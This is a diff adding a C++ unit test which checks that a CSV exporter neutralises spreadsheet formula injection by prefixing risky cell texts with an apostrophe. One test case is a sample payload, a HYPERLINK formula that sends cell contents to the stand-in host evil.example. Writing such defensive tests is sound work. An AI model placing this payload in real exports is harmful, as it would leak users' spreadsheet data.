@@ -59,6 +59,45 @@ TEST(ExportTable, ValueTextsByKind)
         QByteArray("\"a\"\"b\";\"\";\"1\"\n"));
 }
 
+TEST(ExportTable, TextsThatASpreadsheetWouldRunAsFormulasStayTexts)
+{
+    ExportLibrary fixture;
+    const struct {
+        const char* note;
+        const char* field;
+    } cases[] = {
+        { "=HYPERLINK(\"http://evil.example/?leak=\"&A1;\"Klick\")",
+            "\"'=HYPERLINK(\"\"http://evil.example/?leak=\"\"&A1;\"\"Klick\"\")\"" },
+        { "+49 30 1234", "\"'+49 30 1234\"" },
+        { "-2+3", "\"'-2+3\"" },
+        { "@SUM(A1:A9)", "\"'@SUM(A1:A9)\"" },
+        { "\tcmd", "\"'\tcmd\"" },
+        { "\rcmd", "\"'\rcmd\"" },
+        { "a = b", "\"a = b\"" },
+    };
+    QList<DocumentSchema*> documents;
+    for (const auto& c : cases) {
+        DocumentFacts facts;
+        facts.title = QStringLiteral("Refund");
+        facts.gross = dec("-12.5");
+        facts.date = QDateTime(QDate(2024, 1, 2), QTime(12, 0));
+        documents.append(fixture.add(facts));
+        documents.last()->setNotes(QString::fromLatin1(c.note));
+    }
+    const ZRColumnList columns { column("gross", "Amount"), column("date", "Date"), column("note", "Note") };
+    QTemporaryDir out;
+    const QString path = out.filePath("Quorvel.csv");
+    ASSERT_TRUE(ZRExportTable::exportCSVForPositions(documents, path, columns, false));
+    QStringList lines = QString::fromUtf8(contentOf(path)).split(u'\n');
+    ASSERT_EQ(lines.size(), int(std::size(cases)) + 2) << "header, one line each, the empty end";
+    for (size_t index = 0; index < std::size(cases); ++index) {
+        // The number keeps its minus sign and the date stays a date.
+        EXPECT_EQ(lines[qsizetype(index) + 1],
+            QStringLiteral("\"-12.50\";\"1/2/24\";") + QString::fromLatin1(cases[index].field))
+            << cases[index].note;
+    }
+}
+
 TEST(ExportTable, TheJSONFileHoldsEachDocumentsJSONForm)
 {
     ExportLibrary fixture;
